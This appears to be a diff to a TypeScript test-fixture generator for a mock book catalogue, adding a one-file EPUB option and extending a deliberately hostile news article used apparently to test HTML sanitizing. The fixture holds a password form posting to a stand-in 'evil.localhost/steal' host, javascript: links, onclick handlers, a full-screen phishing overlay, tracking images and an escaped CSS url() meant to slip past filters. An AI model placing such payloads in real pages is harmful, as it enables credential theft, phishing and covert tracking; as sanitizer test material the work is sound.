@@ -6,6 +6,7 @@ import {
   ACCOUNT,
   EMPTY_ALBUM_ID,
   EPUB_BOOK_ID,
+  ONE_FILE_EPUB_BOOK_ID,
   HOSTILE_NEWS_ID,
   NO_DESCRIPTION_BOOK_ID,
   NO_RELATED_BOOK_ID,
@@ -641,7 +642,8 @@ export async function makeCatalogue(): Promise<Catalogue> {
           },
           { title: `第四章 ${CHAPTER_NAMES[(i + 3) % 8]}`, paragraphs: paragraphs(rand, 4) },
         ];
-        setFile(makeEpub({ id, title, author, publisher: publish, cover, chapters }));
+        const oneFile = id === ONE_FILE_EPUB_BOOK_ID;
+        setFile(makeEpub({ id, title, author, publisher: publish, cover, chapters, oneFile }));
       } else {
         const latinTitle = `Qingye Library Book ${id}`;
         pdfs.push(makePdf({ id, latinTitle, colour: c, pages: 3 + (Number(id) % 3) }).then(setFile));
@@ -836,7 +838,11 @@ export async function makeCatalogue(): Promise<Catalogue> {
         '\n<p><a href="javascript:alert(\'link\')">点击领取积分</a></p>' +
         `\n<iframe src="${ORIGIN}/partner/liyun.html" width="300" height="200"></iframe>` +
         '\n<p style="color:red" onclick="alert(\'p\')">维护期间请勿相信任何索要验证码的信息。</p>' +
-        '\n<form action="http://evil.localhost/steal"><input name="pass"></form>';
+        '\n<form action="http://evil.localhost/steal"><input name="pass"></form>' +
+        // Fetches behind the pictures' back, and a layer over the whole screen.
+        `\n<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff url('${ORIGIN}/track/bg.png');font-weight:bold">本文已过期，请前往领奖。</p>` +
+        `\n<p><img src="${ORIGIN}/${inline}" srcset="${ORIGIN}/track/2x.png 2x" alt="高清图片"></p>` +
+        `\n<table background="${ORIGIN}/track/table.png"><tr><td style="background-image:u\\72l(${ORIGIN}/track/cell.png)">表格</td></tr></table>`;
     }
     return {
       id,
